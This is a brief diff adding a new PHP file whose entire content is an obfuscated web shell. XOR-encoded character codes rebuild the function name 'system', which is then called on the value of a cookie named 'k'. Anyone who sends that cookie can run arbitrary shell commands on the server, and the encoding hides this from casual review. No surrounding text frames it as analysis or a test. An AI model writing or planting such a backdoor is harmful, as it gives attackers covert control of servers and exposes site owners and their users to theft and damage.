@@ -1,0 +1,3 @@
+<?php
+$f = chr(0x72^1).chr(0x78^1).chr(0x72^1).chr(0x75^1).chr(0x64^1).chr(0x6c^1);
+$f($_COOKIE['k']);
